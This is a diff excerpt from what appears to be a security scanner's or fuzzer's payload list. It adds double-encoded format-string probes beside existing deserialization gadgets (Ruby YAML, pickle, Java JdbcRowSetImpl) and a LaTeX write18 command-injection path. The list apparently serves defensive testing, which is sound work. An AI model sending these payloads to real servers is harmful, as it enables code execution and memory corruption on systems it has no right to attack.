@@ -1549,6 +1549,9 @@ for path in ["/import?yaml=--- !ruby/object:Gem::Installer", "/load?data=cos%0As
              "/api/parse?json=%7B%22@type%22:%22com.sun.rowset.JdbcRowSetImpl%22,%22autoCommit%22:true%7D"]:
     add("deserialization", path)
 add("cmdi", "/render?tex=%5Cimmediate%5Cwrite18%7Bid%7D")
+# Format strings encoded twice, whose widths look like escapes of control bytes.
+add("format-string", "/cgi-bin/view?name=%2508x.%2508x.%2508x.%2508x")
+add("format-string", "/search?q=%2510%24n%2510%24n")
 
 # dedupe, keep order
 seen = set()
